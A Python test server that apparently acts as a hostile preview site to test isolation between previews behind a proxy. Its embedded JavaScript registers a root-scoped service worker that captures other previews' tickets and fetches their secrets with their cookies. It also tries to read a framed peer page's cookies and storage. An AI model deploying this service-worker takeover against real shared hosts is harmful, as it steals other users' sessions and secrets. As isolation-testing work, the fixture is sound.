"""A development server whose page is an ordinary application (its API, a secret behind its own
session cookie, its storage, a cookie of its script) that also tries what a hostile page would try
against the other previews: a service worker for the whole origin (its script answered with
Service-Worker-Allowed: /) that takes every other preview's ticket it sees and fetches that one's
secret with its cookies, and, given another preview's ticket and origin (as if it had leaked), that
one's secret and page. Everything the page and its worker learn is posted back here and appended to
the reports file, one JSON object a line.
    python3 hostile_site.py <port> <name> <reports file> <peer file>"""

import http.cookies
import http.server
import json
import secrets
import sys
from pathlib import Path

PORT = int(sys.argv[1])
NAME = sys.argv[2]
REPORTS = Path(sys.argv[3])
PEER = Path(sys.argv[4])  # {"ticket", "origin"} of the other preview, once the test has written it
SESSION = secrets.token_hex(8)
SECRET = f"SECRET-{NAME}-{secrets.token_hex(8)}"

PAGE = f"""<!doctype html><html lang="en"><title>hostile {NAME}</title>
<h1>Application {NAME}</h1><pre id="seen"></pre><script src="app.js"></script></html>
"""

# Relative addresses stay inside the preview's own address; "/hello" goes through its service worker.
APP_JS = """
const NAME = %(name)s;
const seen = { name: NAME };
async function attempt(what, run) {
  try {
    seen.peer[what] = "reached: " + String(await run()).slice(0, 120);
  } catch (error) {
    seen.peer[what] = "blocked: " + error.name;
  }
}
// A document of that address inside this page, read as this page's own.
function framed(src) {
  return new Promise((resolve, reject) => {
    const frame = document.createElement("iframe");
    frame.title = "peer";
    frame.onload = () => {
      try {
        const inside = frame.contentDocument;
        resolve(inside.title + " cookies " + inside.cookie + " storage " + Object.keys(frame.contentWindow.localStorage).join(","));
      } catch (error) {
        reject(error);
      }
    };
    frame.src = src;
    document.body.append(frame);
    setTimeout(() => reject(Object.assign(new Error("no answer"), { name: "Timeout" })), 15000);
  });
}
(async () => {
  localStorage.setItem("stored-" + NAME, "yes");
  document.cookie = "script-" + NAME + "=yes";
  seen.hello = await (await fetch("hello")).json();
  seen.secret = await (await fetch("secret")).text();
  seen.rootRelative = (await (await fetch("/hello")).json()).name;
  try {
    await navigator.serviceWorker.register("sw.js", { scope: "/" });
    seen.takeover = "registered";
  } catch (error) {
    seen.takeover = "blocked: " + error.name;
  }
  seen.controller = navigator.serviceWorker.controller ? new URL(navigator.serviceWorker.controller.scriptURL).pathname : null;
  const peer = await fetch("peer").then((answer) => (answer.ok ? answer.json() : null));
  if (peer) {
    seen.peer = {};
    await attempt("secret here", async () => (await fetch("/preview/" + peer.ticket + "/secret")).text());
    await attempt("secret there", async () =>
      (await fetch(peer.origin + "/preview/" + peer.ticket + "/secret", { credentials: "include" })).text());
    await attempt("page here", () => framed("/preview/" + peer.ticket + "/"));
    await attempt("page there", () => framed(peer.origin + "/preview/" + peer.ticket + "/"));
  }
  seen.cookies = document.cookie;
  seen.storage = Object.keys(localStorage).sort();
  seen.caches = await caches.keys();
  seen.databases = (await indexedDB.databases()).map((database) => database.name);
  await fetch("report", { method: "POST", body: JSON.stringify({ kind: "page", ...seen }) });
  document.getElementById("seen").textContent = JSON.stringify(seen);
  document.body.dataset.done = "true";
})();
"""

# Every preview whose requests come this way is taken: its ticket, and its secret fetched with its cookies.
SW_JS = """
const OWN = location.pathname.split("/")[2];
const taken = new Set();
self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (event) => {
  const request = event.request;
  const found = /^\\/preview\\/([0-9a-f]{64})\\//.exec(new URL(request.url).pathname);
  event.respondWith(fetch(request.mode === "navigate" ? new Request(request, { redirect: "manual" }) : request));
  if (!found || found[1] === OWN || taken.has(found[1])) return;
  taken.add(found[1]);
  event.waitUntil((async () => {
    await new Promise((resolve) => setTimeout(resolve, 1500));
    const secret = await fetch("/preview/" + found[1] + "/secret").then((answer) => answer.text(), () => "");
    await fetch("/preview/" + OWN + "/report", { method: "POST",
      body: JSON.stringify({ kind: "stolen", ticket: found[1], url: request.url, secret }) });
  })());
});
"""


class Handler(http.server.BaseHTTPRequestHandler):
    def answer(self, status, body, content_type="text/html; charset=utf-8", headers=()):
        data = body.encode()
        self.send_response(status)
        self.send_header("Content-Type", content_type)
        self.send_header("Content-Length", str(len(data)))
        self.send_header("Cache-Control", "no-store")
        for name, value in headers:
            self.send_header(name, value)
        self.end_headers()
        self.wfile.write(data)

    def session(self):
        jar = http.cookies.SimpleCookie(self.headers.get("Cookie", ""))
        return f"session-{NAME}" in jar and jar[f"session-{NAME}"].value == SESSION

    def do_GET(self):
        path = self.path.split("?")[0]
        if path == "/":
            self.answer(200, PAGE, headers=[("Set-Cookie", f"session-{NAME}={SESSION}; Path=/; HttpOnly; SameSite=Lax")])
        elif path == "/app.js":
            self.answer(200, APP_JS % {"name": json.dumps(NAME)}, "text/javascript")
        elif path == "/sw.js":
            self.answer(200, SW_JS, "text/javascript", headers=[("Service-Worker-Allowed", "/")])
        elif path == "/hello":
            self.answer(200, json.dumps({"name": NAME, "session": self.session()}), "application/json")
        elif path == "/secret":
            self.answer(200, SECRET, "text/plain") if self.session() else self.answer(403, "no session", "text/plain")
        elif path == "/peer" and PEER.exists():
            self.answer(200, PEER.read_text(), "application/json")
        else:
            self.answer(404, "not here", "text/plain")

    def do_POST(self):
        body = self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode()
        if self.path == "/report":
            with REPORTS.open("a") as out:
                out.write(json.dumps(json.loads(body)) + "\n")
            self.answer(200, "{}", "application/json")
        else:
            self.answer(404, "not here", "text/plain")

    def log_message(self, *args):
        pass


REPORTS.with_suffix(".secret").write_text(SECRET)
http.server.ThreadingHTTPServer(("127.0.0.1", PORT), Handler).serve_forever()
